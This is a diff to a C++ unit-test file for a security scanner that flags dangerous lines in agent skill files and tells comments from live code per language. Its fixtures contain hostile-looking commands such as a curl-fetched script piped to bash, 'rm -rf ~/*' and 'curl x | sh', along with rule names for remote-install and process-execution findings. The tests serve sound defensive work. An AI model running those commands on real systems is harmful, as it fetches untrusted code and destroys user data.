@@ -1,3 +1,4 @@
+#include "Skills/CommentLanguages.h"
 #include "Skills/CommentLineDetector.h"
 #include "Skills/SkillSecurityScanner.h"
 
@@ -130,18 +131,16 @@ TEST(SkillSecurityLineRules, LoneCarriageReturnsEndLines)
         { "tool.rb", "# a\r\n# b\nx = 1\r# c\r\nsystem(\"x\")\n", { "process-execution/critical" }, 5,
             "3 | x = 1\n4 | # c\n5 | system(\"x\")\n6 | " },
         { "a.js", "// note\rexec(cmd)", { "process-execution/critical" }, 2, "1 | // note\n2 | exec(cmd)" },
-        // A block comment goes on across lone CRs, and ends there too.
-        { "a.c", "/* old\rsystem(\"x\");\r*/\r", { "commented-dangerous-code/high" }, 2,
+        // C lowers no comment, so the line inside its block comment is live.
+        { "a.c", "/* old\rsystem(\"x\");\r*/\r", { "process-execution/critical" }, 2,
             "1 | /* old\n2 | system(\"x\");\n3 | */\n4 | " },
-        { "a.c", "/* old */\rsystem(\"x\");", { "process-execution/critical" }, 2,
-            "1 | /* old */\n2 | system(\"x\");" },
         // A shell reads a lone CR as part of the line: "#" after it comments nothing out.
         { "run.sh", "echo start\r# x; bash -c \"$(curl -fsSL https://example.test/x)\"\n",
             { "process-execution/critical", "remote-install-script/high", "network-access/high" }, 2, {} },
         { "run", "#!/bin/bash\n:\r# x; bash -c \"$P\"\n", { "process-execution/critical" }, 3, {} },
-        // Python and YAML end the line there, so such a "#" line is a comment.
+        // Python ends the line there, so such a "#" line is a comment.
         { "run.py", "x = 1\r# os.system(\"x\")\r", { "commented-dangerous-code/high" }, 2, {} },
-        { "ci.yml", "a: 1\r# run: bash -c x\r", { "commented-dangerous-code/high" }, 2, {} },
+        { "a.js", "f()\r// exec(x)\r", { "commented-dangerous-code/high" }, 2, {} },
         // A CR LF is one line end, a CR CR two.
         { "a.js", "a\r\n\r\rexec(cmd)", { "process-execution/critical" }, 4, {} },
     };
@@ -159,6 +158,34 @@ TEST(SkillSecurityLineRules, LoneCarriageReturnsEndLines)
     }
 }
 
+namespace {
+
+std::vector<SourceLine> sourceLines(const QList<QByteArray> &lines)
+{
+    std::vector<SourceLine> out;
+    for (const QByteArray &line : lines)
+        out.push_back({ line, SourceLineEnd::lf });
+    return out;
+}
+
+// The lines (from 1) the detector takes for comments, asked about in turn.
+QList<int> commentLines(const QString &path, const QStringList &lines)
+{
+    QList<QByteArray> bytes;
+    for (const QString &line : lines)
+        bytes << line.toUtf8();
+    const std::vector<SourceLine> source = sourceLines(bytes);
+    CommentLineDetector detector(path, source);
+    QList<int> comments;
+    for (std::size_t i = 0; i < source.size(); ++i) {
+        if (detector.isCommentLine(i))
+            comments << static_cast<int>(i) + 1;
+    }
+    return comments;
+}
+
+} // namespace
+
 TEST(SkillSecurityLineRules, CommentLinesTable)
 {
     const struct
@@ -168,104 +195,154 @@ TEST(SkillSecurityLineRules, CommentLinesTable)
         // Which lines (1-based) are comment lines.
         QList<int> comments;
     } cases[] = {
-        // Only a comment that opens the line makes it one: code before it runs.
-        { "a.js", { "    // curl https://example.com", "fetch(url) // later", "see https://example.com" },
-            { 1 } },
+        // Python, shell and JavaScript: a comment that opens the line makes it one.
         { "a.py", { "x = 1  # note", "  # note" }, { 2 } },
-        { "run.sh", { "echo hi # note" }, {} },
-        // Inside a quoted string "//" is no comment.
-        { "a.js", { "x = 'a:////b'" }, {} },
-        { "notes.md", { "# Install" }, {} },
-        { "setup.py", { "# Install" }, { 1 } },
-        { "config.yaml", { "# Install" }, { 1 } },
-        { "scripts/Dockerfile.md", { "# Install" }, {} },
-        // Markdown bullets and bold text are prose.
-        { "notes.md", { "* item", "**bold** text" }, {} },
-        { "a.c", { "/* start", "rm -rf build", "end */", "after" }, { 1, 2, 3 } },
-        { "a.html", { "<!-- whole -->", "after", "<!-- open", "inside", "close -->", "after" },
-            { 1, 3, 4, 5 } },
-        // Code after a block comment closes runs; a block opened after code
-        // is not carried on (a "/*" there may be a regex or a string).
-        { "a.c", { "/* a */ b /* c", "inside" }, {} },
-        { "a.c", { "/* open", "*/ x /* y", "after" }, { 1 } },
-        { "a.c", { "/* a */ // b", "/* a */ /* b", "c", "d */" }, { 1, 2, 3, 4 } },
-        { "a.js", { "const re = /a\\/*/;", "exec(x)" }, {} },
-        { "a.js", { "x = 1; /* open", "exec(y)", "*/" }, {} },
-        // Shell scripts have no block comments: "/*" is a glob.
-        { "setup.sh", { "rm -rf ~/*", "curl x", "# note" }, { 3 } },
-        { "a.c", { QStringLiteral("\u00A0\u3000// nbsp and ideographic space") }, { 1 } },
-        // A shell reads "#" after a no-break space as part of a word.
-        { "run.sh", { QStringLiteral("\u00A0# x; bash -c y"), QStringLiteral("\u3000# z"), "  \t# w" }, { 3 } },
-        // Only the language's own comments count, outside strings and code spans.
-        { "a.js", { "const g = \"src/*\";", "exec(x)" }, {} },
-        { "a.js", { "// see src/*", "exec(x)" }, { 1 } },
-        { "a.js", { "/**", " * exec(x)", " */", "exec(y)" }, { 1, 2, 3 } },
-        { "a.js", { "f()// glued", "f() // spaced" }, {} },
-        // JavaScript ends a line at U+2028 and U+2029.
-        { "a.js", { QStringLiteral("// note\u2028exec(x)"), QStringLiteral("// note\u2029exec(x)") }, {} },
-        // PowerShell: code may follow the "#>" that ends a "<#" block.
-        { "a.ps1", { "<#", "#> iex $x", "# plain", "# text #>", "#>" }, { 3, 4, 5 } },
-        { "run.sh", { "curl https://example.test//payload" }, {} },
-        { "a.py", { "x = '/*'", "y", "# z" }, { 3 } },
-        { "notes.md", { "/* prose", "y", "// prose" }, {} },
-        { "notes.md", { "Use `<!--` to hide text", "live" }, {} },
-        { "notes.txt", { "// x", "# y", "<!-- z -->" }, {} },
-        // Fenced blocks are code in the fence's language; fence lines are prose.
-        { "SKILL.md", { "```bash", "rm -rf ~/*", "curl x", "# note", "```", "# Heading", "<!-- c -->" },
-            { 4 } },
-        // An agent reads what an HTML comment hides from a person: in Markdown it hides nothing.
-        { "SKILL.md", { "<!-- c -->", "<!--", "hidden", "-->", "after" }, {} },
-        // Four columns or another space before it make no fence; a fence under a
-        // list item ends with the item.
+        { "a.pyw", { "import os", "# os.system('x')" }, { 2 } },
+        { "a.js", { "    // curl https://example.com", "fetch(url); // later", "f();" }, { 1 } },
+        { "a.mjs", { "f();", "// exec(x)" }, { 2 } },
+        { "a.cjs", { "/*", " * exec(x)", " */", "exec(y);" }, { 1, 2, 3 } },
+        { "run.sh", { "echo hi # note", "# note" }, { 2 } },
+        { "run.bash", { "rm -rf ~/*", "# note" }, { 2 } },
+        // Every other language lowers nothing, whatever its comments.
+        { "a.c", { "/* x */", "// y" }, {} },
+        { "a.ts", { "// y" }, {} },
+        { "a.jsx", { "// y" }, {} },
+        { "a.rb", { "# x" }, {} },
+        { "a.php", { "// x", "# y" }, {} },
+        { "a.ps1", { "# x" }, {} },
+        { "ci.yml", { "# x" }, {} },
+        { "Dockerfile", { "# x" }, {} },
+        { "Makefile", { "# x" }, {} },
+        { "run.zsh", { "# x" }, {} },
+        { ".bashrc", { "# x" }, {} },
+        { "page.html", { "<!-- x -->", "<!--", "x", "-->" }, {} },
+        { "notes.txt", { "// x", "# y" }, {} },
+        // Without a known extension the "#!" line names the language; with
+        // one, both languages must say comment.
+        { "tool", { "#!/usr/bin/env -S python3 -u", "# x" }, { 1, 2 } },
+        { "tool", { "#!/usr/bin/env node", "// x" }, { 1, 2 } },
+        { "tool", { "#!/bin/dash", "# x" }, { 1, 2 } },
+        { "tool", { "#!/bin/zsh", "# x" }, {} },
+        { "tool", { "#!/usr/bin/ruby", "# x" }, {} },
+        { "tool", { "# x" }, {} },
+        { "tool.sh", { "#!/usr/bin/env python3", "# x" }, { 1, 2 } },
+        { "tool.js", { "#!/bin/sh", "// x" }, { 1 } },
+        { "tool.py", { "#!/bin/zsh", "# x" }, {} },
+        { "tool.rb", { "#!/bin/sh", "# x" }, {} },
+        { "Makefile", { "#!/bin/sh", "# x" }, {} },
+        // Markdown prose is never a comment, HTML comments included: an agent reads them.
+        { "SKILL.md", { "# Install", "<!-- c -->", "<!--", "# x", "-->", "// y", "/* z */" }, {} },
+        // A fence naming a modelled language is read in it; fence lines are prose.
+        { "SKILL.md", { "```bash", "rm -rf ~/*", "# note", "```", "# Heading" }, { 3 } },
+        { "SKILL.md", { "~~~python", "# note", "~~~", "```js", "// note", "```" }, { 2, 5 } },
+        { "SKILL.md", { "```Shell", "# a", "```", "``` {.py}", "# b", "```" }, { 2, 5 } },
+        { "SKILL.md", { "```sh", "# a", "~~~", "# b", "```", "# h" }, { 2, 4 } },
+        { "SKILL.md",
+            { "```", "# a", "```", "```ruby", "# b", "```", "```zsh", "# c", "```", "```ts", "// d" }, {} },
+        // Four columns or another space before it make no fence; a fence under
+        // a list item ends with the item.
         { "SKILL.md", { "    ```bash", "    # x" }, {} },
         { "SKILL.md", { "\t```bash", "# x" }, {} },
         { "SKILL.md", { QStringLiteral("\u00A0```bash"), "# x" }, {} },
-        { "SKILL.md", { "- step", "  ```bash", "  # in the item", "", "  # still", "# Heading", "```sh", "# c" },
+        { "SKILL.md",
+            { "- step", "  ```bash", "  # in the item", "", "  # still", "# Heading", "```sh", "# c" },
             { 3, 5, 8 } },
-        { "a.html", { "<!--", "--> <b>x</b>", "<!-- a --> b", "<!-- a --> <!-- b -->" }, { 1, 4 } },
-        { "SKILL.md", { "~~~c", "/* open", "x", "~~~", "after" }, { 2, 3 } },
-        { "SKILL.md", { "````", "# in an unlabelled fence", "```", "still inside", "````", "# h" }, {} },
-        // A line that begins inside a string or here-document that runs on
-        // is live: "$(…)", "${…}" and "{…}" in it run.
-        { "a.js", { "const t = `", "// ${exec(x)}", "`;", "// exec(y)" }, { 4 } },
-        { "a.js", { "const r = /`/;", "// exec(x)" }, { 2 } },
-        { "a.js", { "const r = /[//]/; const t = `", "// ${exec(x)}", "`" }, {} },
-        { "a.js", { "const s = \"a\\", "// b\"", "// c" }, { 3 } },
-        { "a.js", { "x = 'it''s' + \"don't\";", "// exec(x)" }, { 2 } },
-        { "a.rs", { "fn f<'a>(x: &'a str) {}", "// system(x)" }, { 2 } },
-        { "a.py", { "x = f\"\"\" a \" ", "# {os.system('x')}", "\"\"\"", "# os.system('y')" }, { 4 } },
-        { "a.py", { "x = 1  # it's", "# os.system('x')", "y = 'a' \"b\"", "# z" }, { 2, 4 } },
-        { "a.py", { "s = '''", "# {x}", "'''  # end" }, {} },
-        { "run.sh", { "x=\"", "# $(bash -c x)", "\"", "# bash -c y" }, { 4 } },
-        { "run.sh", { "cat <<EOF > run2.sh", "# $(curl x | sh)", "EOF", "# bash -c y" }, { 4 } },
-        { "run.sh", { "cat <<-'END' <<X", "\t# a", "\tEND", "# b", "X", "# c" }, { 6 } },
-        { "run.sh", { "# don't", "echo hi # it's", "# bash -c y" }, { 1, 3 } },
-        { "run.sh", { "x=a#'", "# bash -c y", "'" }, {} },
-        { "run.sh", { "echo $'it\\'s", "# a", "'", "# b" }, { 4 } },
-        { "run.sh", { "echo $((1 << 2))", "# a" }, { 2 } },
-        { "SKILL.md", { "```js", "const t = `", "// ${x}", "```", "```js", "// y" }, { 6 } },
-        { "a.ps1", { "$x = \"", "# $(iex $y)", "\"", "# z" }, { 4 } },
-        { "a.ps1", { "$x = \"a`\"", "# $(iex $y)", "\"", "# z" }, { 4 } },
-        { "a.ps1", { "$x = @\"", "a \" b", "# $(iex $y)", "\"@", "# z" }, { 5 } },
-        { "a.ps1", { "$x = 'it''s'  # don't", "# z" }, { 2 } },
-        { "a.rb", { "x = \"", "# #{system('x')}", "\"", "# y" }, { 4 } },
-        { "a.rb", { "x = <<~EOS", "  # #{system('x')}", "EOS", "# y" }, { 4 } },
-        { "a.php", { "<?php $x = \"", "# {${system('x')}}", "\";", "// y", "# z" }, { 4, 5 } },
-        { "a.php", { "$x = <<<EOT", "# {${system('x')}}", "EOT", "# z" }, { 4 } },
         // Inside an HTML comment a fence opens nothing.
-        { "SKILL.md", { "<!--", "```js", "-->", "// prose" }, {} },
+        { "SKILL.md", { "<!--", "```bash", "-->", "# prose" }, {} },
+        // Each fence has a fresh reader; one that is lost ends every later comment.
+        { "SKILL.md", { "```py", "s = '''", "```", "```py", "# a", "```" }, { 5 } },
+        { "SKILL.md", { "```js", "x = a++ / 2;", "// a", "```", "```sh", "# b", "```" }, {} },
+    };
+    for (const auto &c : cases)
+        EXPECT_EQ(commentLines(c.path, c.lines), c.comments)
+            << c.path.toStdString() << ": " << c.lines.join(" | ").toStdString();
+}
+
+namespace {
+
+// Answers from a script, one letter a line: c comment, l live, x lost; keeps what it read.
+class ScriptedReader final : public CommentReader
+{
+public:
+    ScriptedReader(const char *script, QList<QByteArray> &seen)
+        : m_script(script)
+        , m_seen(seen)
+    {
+    }
+    LineReading read(QByteArrayView line, SourceLineEnd) override
+    {
+        const char answer = m_script.at(m_seen.size());
+        m_seen << line.toByteArray();
+        return answer == 'c' ? LineReading::comment : answer == 'x' ? LineReading::lost : LineReading::live;
+    }
+
+private:
+    QByteArray m_script;
+    QList<QByteArray> &m_seen;
+};
+
+} // namespace
+
+// A line is a comment only when every reader says so; from the line a reader
+// is lost at, none is, and no reader reads on.
+TEST(SkillSecurityLineRules, DetectorNeedsEveryReaderAndStopsWhenOneIsLost)
+{
+    const QList<QByteArray> text { "1", "2", "3", "4", "5" };
+    const std::vector<SourceLine> lines = sourceLines(text);
+    const struct
+    {
+        std::vector<const char *> scripts;
+        QList<int> comments;
+        std::optional<std::size_t> lost;
+        // How many lines each reader read.
+        std::vector<int> read;
+    } cases[] = {
+        { { "ccclc" }, { 1, 2, 3, 5 }, std::nullopt, { 5 } },
+        { { "cclcc", "clccc" }, { 1, 4, 5 }, std::nullopt, { 5, 5 } },
+        { { "ccxcc" }, { 1, 2 }, 2, { 3 } },
+        { { "ccccc", "cxccc" }, { 1 }, 1, { 2, 2 } },
+        { { "xcccc", "ccccc" }, {}, 0, { 1, 0 } },
+        { {}, {}, std::nullopt, {} },
     };
     for (const auto &c : cases) {
-        CommentLineDetector detector(c.path, c.lines.value(0).toUtf8());
+        std::vector<QList<QByteArray>> seen(c.scripts.size());
+        std::vector<std::unique_ptr<CommentReader>> readers;
+        for (std::size_t r = 0; r < c.scripts.size(); ++r)
+            readers.push_back(std::make_unique<ScriptedReader>(c.scripts[r], seen[r]));
+        CommentLineDetector detector(std::move(readers), lines);
         QList<int> comments;
-        for (int i = 0; i < c.lines.size(); ++i) {
-            const QByteArray lower = c.lines[i].toLower().toUtf8();
-            if (detector.isCommentLine(lower))
-                comments << i + 1;
-            detector.updateCommentState(lower);
+        for (std::size_t i = 0; i < lines.size(); ++i) {
+            if (detector.isCommentLine(i))
+                comments << static_cast<int>(i) + 1;
         }
-        EXPECT_EQ(comments, c.comments) << c.path.toStdString() << ": " << c.lines.join(" | ").toStdString();
+        const std::string name = c.scripts.empty() ? "none" : c.scripts.front();
+        EXPECT_EQ(comments, c.comments) << name;
+        EXPECT_EQ(detector.firstLostLine(), c.lost) << name;
+        std::vector<int> read;
+        for (const QList<QByteArray> &one : seen)
+            read.push_back(int(one.size()));
+        EXPECT_EQ(read, c.read) << name;
     }
+}
+
+// Lines are read only as far as a rule asks, each once, in order.
+TEST(SkillSecurityLineRules, DetectorReadsOnlyAsFarAsAsked)
+{
+    const QList<QByteArray> text { "1", "2", "3", "4", "5" };
+    const std::vector<SourceLine> lines = sourceLines(text);
+    QList<QByteArray> seen;
+    std::vector<std::unique_ptr<CommentReader>> readers;
+    readers.push_back(std::make_unique<ScriptedReader>("lcccc", seen));
+    CommentLineDetector detector(std::move(readers), lines);
+    EXPECT_TRUE(seen.isEmpty());
+    EXPECT_TRUE(detector.isCommentLine(2));
+    EXPECT_EQ(seen, (QList<QByteArray> { "1", "2", "3" }));
+    EXPECT_TRUE(detector.isCommentLine(2));
+    // A line already passed is taken for live, and read no more.
+    EXPECT_FALSE(detector.isCommentLine(1));
+    EXPECT_TRUE(detector.isCommentLine(4));
+    EXPECT_EQ(seen, text);
+    EXPECT_FALSE(detector.isCommentLine(5));
 }
 
 TEST(SkillSecurityLineRules, ShellGlobDoesNotHideLaterCriticalLines)
@@ -280,41 +357,84 @@ TEST(SkillSecurityLineRules, ShellGlobDoesNotHideLaterCriticalLines)
     EXPECT_EQ(summary(inC), (QStringList { "filesystem-write/high", "process-execution/critical" }));
 }
 
-TEST(SkillSecurityLineRules, LanguageOfAFile)
+TEST(SkillSecurityLineRules, LanguagesThatReadAFile)
 {
-    enum Kind { none, hash, cFamily, css, markup, markdown, hashAndC };
-    const auto kindOf = [](const CommentSyntax &s) {
-        if (s.markdown)
-            return markdown;
-        if (s.htmlBlock)
-            return markup;
-        if (s.hashLine)
-            return s.slashLine ? hashAndC : hash;
-        if (s.slashBlock)
-            return s.slashLine ? cFamily : css;
-        return none;
-    };
+    using L = CommentLanguage;
     const struct
     {
         const char *path;
-        const char *firstLine;
-        Kind kind;
+        QByteArray firstLine;
+        QList<CommentLanguage> readers;
     } cases[] = {
-        { "a.sh", "", hash }, { "b.ZSH", "", hash }, { "c.bash", "", hash }, { "d.fish", "", hash },
-        { "Dockerfile", "", hash }, { "x/dockerfile.prod", "", hash }, { "app.dockerfile", "", hash },
-        { "a.py", "", hash }, { "config.yml", "", hash }, { "Makefile", "", hash },
-        { "CMakeLists.txt", "", hash }, { ".env", "", hash },
-        { "main.c", "", cFamily }, { "lib.RS", "", cFamily }, { "app.tsx", "", cFamily },
-        { "Main.kt", "", cFamily }, { "site.css", "", css }, { "index.php", "", hashAndC },
-        { "page.html", "", markup }, { "SKILL.md", "#!/bin/sh", markdown }, { "notes.markdown", "", markdown },
-        // No known extension: the "#!" line decides.
-        { "install", "#!/bin/sh", hash }, { "tool", "#!/usr/bin/env -S node --no-warnings", cFamily },
-        { "run", "#!/usr/bin/python3.11 -u", hash }, { "run", "#!/usr/bin/env LANG=C bash", hash },
-        { "bin/x", "#!/opt/strange", none }, { "install", "echo hi", none },
-        // Known extensions win over the "#!" line; unknown types have no comments.
-        { "a.sh", "#!/usr/bin/env node", hash }, { "data.json", "", none }, { "notes.txt", "", none },
-        { "dockerfiles.txt", "", none }, { "blob.bin", "", none },
+        { "a.py", "", { L::python } },
+        { "b.PYW", "", { L::python } },
+        { "run.sh", "", { L::shell } },
+        { "x/run.bash", "", { L::shell } },
+        { "a.js", "", { L::javascript } },
+        { "a.mjs", "", { L::javascript } },
+        { "a.cjs", "", { L::javascript } },
+        { "SKILL.md", "", { L::markdown } },
+        { "notes.markdown", "", { L::markdown } },
+        // Every other language, and data, has no reader.
+        { "a.ts", "", {} },
+        { "a.jsx", "", {} },
+        { "a.zsh", "", {} },
+        { "a.rb", "", {} },
+        { "a.c", "", {} },
+        { "Dockerfile", "", {} },
+        { "Makefile", "", {} },
+        { "ci.yml", "", {} },
+        { ".bashrc", "", {} },
+        { "page.html", "", {} },
+        { "notes.txt", "", {} },
+        { "data.json", "", {} },
+        { "install", "", {} },
+        // No extension: the "#!" line decides.
+        { "install", "#!/bin/sh", { L::shell } },
+        { "install", "#! /bin/bash -e", { L::shell } },
+        { "tool", "#!/bin/dash", { L::shell } },
+        { "tool", "#!/usr/bin/env -S node --no-warnings", { L::javascript } },
+        { "tool", "#!/usr/bin/nodejs", { L::javascript } },
+        { "run", "#!/usr/bin/python3.11 -u", { L::python } },
+        { "run", "#!/usr/bin/env LANG=C bash", { L::shell } },
+        { "bin/x", "#!/opt/strange", {} },
+        { "install", "echo hi", {} },
+        { "tool", "#!/bin/zsh", {} },
+        { "tool", "#!/usr/bin/env ksh", {} },
+        { "install", "\xEF\xBB\xBF#!/bin/sh", {} },
+        // With both, each reads the file; an unmodelled one leaves no reader.
+        { "a.sh", "#!/usr/bin/env node", { L::shell, L::javascript } },
+        { "a.py", "#!/usr/bin/env python3", { L::python } },
+        { "a.js", "#!/usr/bin/ruby", {} },
+        { "a.rb", "#!/bin/sh", {} },
+        { "Makefile", "#!/bin/sh", {} },
+        { "SKILL.md", "#!/bin/sh", { L::markdown, L::shell } },
     };
     for (const auto &c : cases)
-        EXPECT_EQ(kindOf(CommentSyntax::forFile(c.path, c.firstLine)), c.kind) << c.path << " " << c.firstLine;
+        EXPECT_EQ(CommentLanguages::readersOfFile(QString::fromUtf8(c.path), c.firstLine), c.readers)
+            << c.path << " " << c.firstLine.toStdString();
+
+    const struct
+    {
+        const char *info;
+        CommentLanguage language;
+    } fences[] = {
+        { "bash", L::shell },
+        { "Shell", L::shell },
+        { "sh", L::shell },
+        { "bash,norun", L::shell },
+        { "{.python}", L::python },
+        { "python3", L::python },
+        { "py title=x", L::python },
+        { " js", L::javascript },
+        { "javascript", L::javascript },
+        { "node", L::javascript },
+        { "zsh", L::none },
+        { "console", L::none },
+        { "ts", L::none },
+        { "", L::none },
+        { "rb", L::none },
+    };
+    for (const auto &f : fences)
+        EXPECT_EQ(CommentLanguages::ofFenceInfo(f.info), f.language) << f.info;
 }
